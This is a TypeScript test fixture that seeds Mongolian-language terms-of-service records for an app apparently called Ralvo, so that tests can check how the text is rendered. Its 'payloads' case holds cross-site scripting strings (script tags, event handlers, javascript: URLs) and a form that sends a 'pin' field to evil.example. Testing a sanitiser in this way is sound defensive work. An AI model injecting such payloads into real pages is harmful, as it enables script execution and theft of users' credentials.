/**
 * The terms of service the local service answers, in the kinds a test can switch to: the long Mongolian
 * terms (which need scrolling), a short text that fits on one screen, a record without a title, a record
 * full of script payloads, and one with links of every kind.
 */
export type TermsKind = 'long' | 'short' | 'untitled' | 'payloads' | 'links';

/**
 * The annotation checks that each entry is a TermsKind, not that the list is complete. A kind
 * added to the union still compiles when it is absent here, so add it in both places.
 */
export const TERMS_KINDS: readonly TermsKind[] = ['long', 'short', 'untitled', 'payloads', 'links'];

/**
 * Each entry is a heading with its paragraphs, in reading order. longBody numbers by position, so
 * inserting or moving an entry renumbers those after it. The texts go into the markup unescaped: a
 * less-than sign or an ampersand in one would be read as HTML.
 */
const SECTIONS: [string, string[]][] = [
  [
    'Ерөнхий зүйл',
    [
      'Энэхүү үйлчилгээний нөхцөл нь Ralvo аппликейшн болон түүнтэй холбоотой үйлчилгээг ашиглахтай холбогдсон харилцааг зохицуулна.',
      'Та аппликейшнд бүртгүүлж, нэвтэрснээр эдгээр нөхцөлийг бүрэн уншиж танилцсан бөгөөд хүлээн зөвшөөрсөнд тооцогдоно.',
    ],
  ],
  [
    'Бүртгэл ба нэвтрэлт',
    [
      'Хэрэглэгч өөрийн гар утасны дугаараар бүртгүүлэх бөгөөд дугаар руу илгээсэн 6 оронтой кодоор баталгаажуулна.',
      'Пин кодоо бусдад дамжуулахгүй байх, хадгалах үүргийг хэрэглэгч өөрөө хариуцна. Таны бүртгэлээр хийгдсэн үйлдлийг таны хийсэн үйлдэл гэж үзнэ.',
      'Facebook, Google эсвэл Apple бүртгэлээр нэвтэрсэн тохиолдолд тухайн үйлчилгээ үзүүлэгчийн өгсөн нэр, и-мэйл, зургийг таны профайлд ашиглана.',
    ],
  ],
  [
    'Дотны хүрээ ба нийтлэл',
    [
      'Та дотны хүрээ үүсгэж, гэр бүл, найз нөхдөө утасны дугаараар урих боломжтой. Хүрээний нийтлэлийг зөвхөн тухайн хүрээний гишүүд харна.',
      'Бусдын нэр төр, алдар хүндэд халдсан, хүчирхийлэл, үзэн ядалтыг өдөөсөн, хууль бус агуулга нийтлэхийг хориглоно.',
      'Зөрчилтэй агуулгыг урьдчилан мэдэгдэлгүйгээр устгах, шаардлагатай бол бүртгэлийг түр хаах эрхтэй.',
    ],
  ],
  [
    'Оноо ба урамшуулал',
    [
      'Даалгавар биелүүлж, сорилтод оролцсоноор урамшууллын оноо цуглуулна. Оноог бэлэн мөнгөөр солихгүй.',
      'Хамтрагч байгууллагын урамшууллын нөхцөлийг тухайн байгууллага тогтооно.',
    ],
  ],
  [
    'Хувийн мэдээлэл',
    [
      'Бид таны утасны дугаар, нэр, и-мэйл, төрсөн огноо, сэтгэл санааны тэмдэглэлийг зөвхөн үйлчилгээ үзүүлэх зорилгоор хадгална.',
      'Таны хувийн мэдээллийг таны зөвшөөрөлгүйгээр гуравдагч этгээдэд худалдахгүй, дамжуулахгүй. Хуулийн байгууллагын албан ёсны шаардлагаар гаргаж өгөх тохиолдол үүнд хамаарахгүй.',
      'Аппын ашиглалтын статистикийг нэргүйжүүлсэн хэлбэрээр үйлчилгээг сайжруулахад ашиглана.',
    ],
  ],
  [
    'Эрүүл мэндийн анхааруулга',
    [
      'Аппын дасгал, зөвлөмж нь мэргэжлийн эмчийн зөвлөгөөг орлохгүй. Эрүүл мэндийн асуудал гарвал эмчид хандана уу.',
      'Дасгал хийхдээ өөрийн биеийн байдлыг харгалзан, хэт ачаалал өгөхгүй байхыг зөвлөж байна.',
    ],
  ],
  [
    'Бүртгэл устгах',
    [
      'Та тохиргоо хэсгээс өөрийн бүртгэлийг хүссэн үедээ устгаж болно. Устгасан бүртгэлийн оноо, нийтлэлийг сэргээх боломжгүй.',
    ],
  ],
  [
    'Нөхцөлийн өөрчлөлт',
    [
      'Үйлчилгээний нөхцөлд өөрчлөлт оруулсан тохиолдолд аппаар дамжуулан мэдэгдэнэ. Өөрчлөлтийн дараа үргэлжлүүлэн ашиглах нь шинэчилсэн нөхцөлийг зөвшөөрсөнд тооцогдоно.',
      'Санал хүсэлтээ support@ralvo.mn хаягаар илгээнэ үү.',
    ],
  ],
];

/**
 * Numbers sections and paragraphs from 1 by adding one to the array indexes: the second paragraph
 * of the first section has i = 0 and j = 1 and so starts with "1.2. ". Both joins take an empty
 * separator, because the default one would put commas into the page.
 */
function longBody(): string {
  return SECTIONS.map(
    ([title, paragraphs], i) =>
      `<h3>${i + 1}. ${title}</h3>` + paragraphs.map((p, j) => `<p>${i + 1}.${j + 1}. ${p}</p>`).join(''),
  ).join('');
}

/**
 * The given fields are spread last, so they win over a default of the same name; that is how a
 * kind replaces the title. Each call builds a new object, so a caller may change its record
 * without touching another.
 */
const record = (fields: Record<string, unknown>) => ({
  id: 21,
  title: 'Үйлчилгээний нөхцөл',
  created_at: '2024-01-15 09:00:00',
  updated_at: '2026-06-01 12:30:00',
  deleted_at: null,
  type: 'terms',
  ...fields,
});

/** The terms record of `kind`, fresh at every call. */
export function seedTerms(kind: TermsKind = 'long'): Record<string, unknown> {
  // There is no default branch. With strict null checks on, a kind added to the union without a
  // case here is a compile error, since the end of the function becomes reachable.
  switch (kind) {
    case 'long':
      return record({ body: longBody() });
    case 'short':
      return record({
        body: '<p>Ralvo-г ашигласнаар та бусдыг хүндэтгэж, хувийн мэдээллээ хамгаалахыг зөвшөөрч байна.</p>',
      });
    // The title key stays in the record with the value null, which a reader has to handle
    // differently from a missing key.
    case 'untitled':
      return record({ title: null, body: '<p>Гарчиггүй нөхцөл</p>' });
    // The script, handler, frame and link payloads each write their own word into the same global,
    // so a test can tell which one ran. The frame writes to window.top because its code runs in
    // its own window. The form and the style set no marker; they show up as a form aimed at
    // another host and a hidden body.
    case 'payloads':
      return record({
        body:
          '<p>Нөхцөл</p>' +
          '<script>window.__ralvoPwned = "script"</script>' +
          '<img src="x" onerror="window.__ralvoPwned = \'onerror\'">' +
          '<svg><script>window.__ralvoPwned = "svg"</script></svg>' +
          '<iframe src="javascript:window.top.__ralvoPwned = \'iframe\'"></iframe>' +
          '<a href="javascript:window.__ralvoPwned = \'link\'" id="terms-js-link">Дэлгэрэнгүй</a>' +
          '<p onclick="window.__ralvoPwned = \'click\'">Энд дарна уу</p>' +
          '<form action="https://evil.example/steal"><input name="pin"></form>' +
          '<style>body { display: none }</style>',
      });
    // One link per scheme: https, mailto, tel and javascript, so that the handling of each can be
    // told apart within a single text.
    case 'links':
      return record({
        body:
          '<p>Дэлгэрэнгүйг <a href="https://ralvo.mn/terms">манай сайтаас</a> уншина уу.</p>' +
          '<p>Холбоо барих: <a href="mailto:support@ralvo.mn">support@ralvo.mn</a>, ' +
          '<a href="tel:+97677001122">7700-1122</a></p>' +
          '<p><a href="javascript:alert(1)">Нууц холбоос</a></p>',
      });
  }
}
